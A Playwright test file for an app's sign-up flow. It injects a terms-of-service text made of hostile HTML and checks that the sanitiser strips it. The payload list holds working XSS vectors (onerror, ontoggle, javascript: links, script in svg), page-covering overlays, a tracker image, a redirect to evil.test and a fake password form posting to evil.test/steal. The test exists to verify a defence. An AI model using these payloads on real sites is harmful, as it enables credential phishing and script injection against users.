/*
 * Puts an agreement made of hostile markup in front of a registering user, then checks what is
 * rendered, what is requested and what runs. The agreement goes into the test API's store, and the
 * watchers for foreign requests and dialogs start, before the first navigation, so nothing early
 * is missed. The checks move from the rendered text to the page's own button, then through a
 * link's popup and back to the account form. The negative checks on scripts, dialogs and requests
 * come last and so cover the whole run.
 */
import { test, expect } from './support/fixtures';
import { watchOutside } from './support/failures';

const HOSTILE_AGREEMENT = 9901;

/** Server HTML that tries everything: script, input, covering, tracking, leaving the app. */
const HOSTILE = [
  '<p class="lead" style="color: rgb(0, 0, 200);">Please read these terms.</p>',
  '<form action="https://evil.test/steal" method="post"><p>Sign in again</p>',
  '<input type="password" name="pw" placeholder="Your password"><button type="submit">Send</button>',
  '<textarea>typed</textarea><select><option>one</option></select></form>',
  '<div class="cover" style="position: fixed; inset: 0; z-index: 99999; background: white;">Covered</div>',
  '<div style="position:absolute;top:0;left:0;width:100%;height:100%">Covered too</div>',
  '<img src="http://evil.test/track.png" alt="tracker">',
  '<img src="https://pics.test/ok.png" alt="picture">',
  '<p style="background-image: url(http://evil.test/bg.png)">Background</p>',
  '<a href="/tabs/dashboard" id="inner">Inner link</a>',
  '<a href="https://elsewhere.test/page" id="outer" target="_self">Outer link</a>',
  '<a href="javascript:window.hostileRan=1">Script link</a>',
  '<iframe src="https://evil.test/frame"></iframe><object data="https://evil.test/x"></object>',
  '<embed src="https://evil.test/e"><video src="http://evil.test/v.mp4" autoplay></video>',
  '<svg><script>window.hostileRan=1</script><image href="http://evil.test/s.png"></image></svg>',
  '<img src="x" onerror="window.hostileRan=1;alert(1)">',
  '<details open ontoggle="window.hostileRan=1">toggle</details>',
  '<style>ion-app{display:none}</style><link rel="stylesheet" href="http://evil.test/a.css">',
  '<meta http-equiv="refresh" content="0;url=https://evil.test/"><base href="https://evil.test/">',
  '<script>window.hostileRan=1</script>',
].join('');

// The browser reports the handlers, base address and other hostile parts the sanitiser is given
// before it drops them: the page policy refuses them too.
test.use({
  expectedConsoleErrors: [/^console: .* violates the following Content Security Policy/],
});

test('an agreement of hostile HTML runs nothing, loads nothing over http and leaves the app in place', async ({
  page,
  api,
  context,
}) => {
  api.api.store.data.serviceAgreements.push({
    id: HOSTILE_AGREEMENT,
    company: 'sunrise-studio',
    name: 'Terms',
    content: HOSTILE,
    response_type: 'checkbox',
  });
  // The setting carries the id of the agreement pushed above, which joins the studio to this text.
  // Both must name the same company and be in place before the page asks for them.
  api.setCompanySettings('sunrise-studio', { terms_and_conditions: HOSTILE_AGREEMENT });
  const { foreign, dialogs } = await watchOutside(context, page, api);

  await page.goto('/auth/select-company');
  await page.locator('ion-searchbar input').fill('sunrise');
  await page.getByText('Sunrise Dance Studio', { exact: true }).click();
  await page.locator('app-login').getByRole('button', { name: 'Register' }).click();
  await page.locator('app-register-menu ion-button', { hasText: 'Myself' }).click();
  const account = page.locator('app-register-account');
  await account.getByLabel('What’s your first name?').fill('Zed');
  // This address is read back at the end, to show that returning from the terms step keeps the
  // entries.
  await account.getByLabel('What’s your email?').fill('zed@example.com');
  await account.getByLabel('What’s your password?').fill('Sunrise-pass1');
  await account.locator('ion-button', { hasText: /^\s*Next\s*$/ }).click();

  await expect(page).toHaveURL(/\/auth\/register\/terms-condition\?form_type=self$/);
  const text = page.locator('app-terms-condition .rich-text');
  await expect(text.locator('p.lead')).toHaveText('Please read these terms.');
  await expect(text.locator('p.lead')).toHaveCSS('color', 'rgb(0, 0, 200)');
  await expect(text.getByText('Sign in again')).toBeVisible();
  // The form and its controls must go while the words inside the form stay, so the elements are
  // unwrapped and not dropped with their content.
  await expect(
    text.locator('form, input, button, textarea, select, iframe, object, embed, video'),
  ).toHaveCount(0);
  await expect(text.locator('script, style, link, meta, base, svg')).toHaveCount(0);
  // The pattern matches both covering blocks, "Covered" and "Covered too". all() takes the
  // elements present now without waiting, so it relies on the checks above having waited for the
  // text.
  for (const cover of await text.getByText(/^Covered/).all()) {
    expect(await cover.evaluate((e) => getComputedStyle(e).position)).toBe('static');
  }
  await expect(text.getByRole('img', { name: 'picture' })).toHaveAttribute(
    'src',
    'https://pics.test/ok.png',
  );
  // getAttribute waits for the image itself, so null means the picture is still there with its src
  // taken away.
  expect(await text.getByRole('img', { name: 'tracker' }).getAttribute('src')).toBeNull();
  // The pattern matches any value, even an empty one, so the negated check passes when the
  // attribute is absent altogether.
  await expect(text.getByText('Script link')).not.toHaveAttribute('href', /.*/);
  await expect(text.getByText('Inner link')).not.toHaveAttribute('href', /.*/);
  const outer = text.getByText('Outer link');
  await expect(outer).toHaveAttribute('target', '_blank');
  await expect(outer).toHaveAttribute('rel', 'noopener noreferrer');

  // The page's own controls are where the text ends: nothing covers them.
  const register = page.locator('app-terms-condition ion-button', {
    hasText: 'Agree and Register',
  });
  await expect(register).toBeVisible();
  await register.scrollIntoViewIfNeeded();
  // The box is null for an element that isn't visible, which the check above rules out. Its
  // coordinates are relative to the viewport, as elementFromPoint expects, so the scroll has to
  // come first.
  const box = (await register.boundingBox())!;
  // Asks what lies on top at the button's centre: a box at x 20 with width 200 is probed at x 120.
  // If something else is there, the first 300 characters of its HTML come back, so a failure shows
  // what covered the button.
  const hit = await page.evaluate(
    ([x, y]) =>
      document.elementFromPoint(x, y)?.closest('app-terms-condition ion-button')?.textContent ??
      document.elementFromPoint(x, y)?.outerHTML.slice(0, 300),
    [box.x + box.width / 2, box.y + box.height / 2],
  );
  expect(hit).toContain('Agree and Register');

  // A link opens outside the app, without an opener; the app stays where it was, entries kept.
  const [popup] = await Promise.all([page.waitForEvent('popup'), outer.click()]);
  await expect(popup.getByText('elsewhere')).toBeVisible();
  expect(await popup.evaluate(() => window.opener)).toBeNull();
  await popup.close();
  await expect(page).toHaveURL(/\/auth\/register\/terms-condition\?form_type=self$/);
  await page.goBack();
  await expect(page).toHaveURL(/\/auth\/register$/);
  await expect(account.getByLabel('What’s your email?')).toHaveValue('zed@example.com');

  expect(await page.evaluate(() => 'hostileRan' in window)).toBe(false);
  expect(dialogs).toEqual([]);
  // The list need not be empty, because the https picture keeps its address and may be requested.
  // Plain http is refused for any host, and the hostile host under any scheme.
  expect(foreign.filter((u) => u.startsWith('http:'))).toEqual([]);
  expect(foreign.filter((u) => u.includes('evil.test'))).toEqual([]);
});
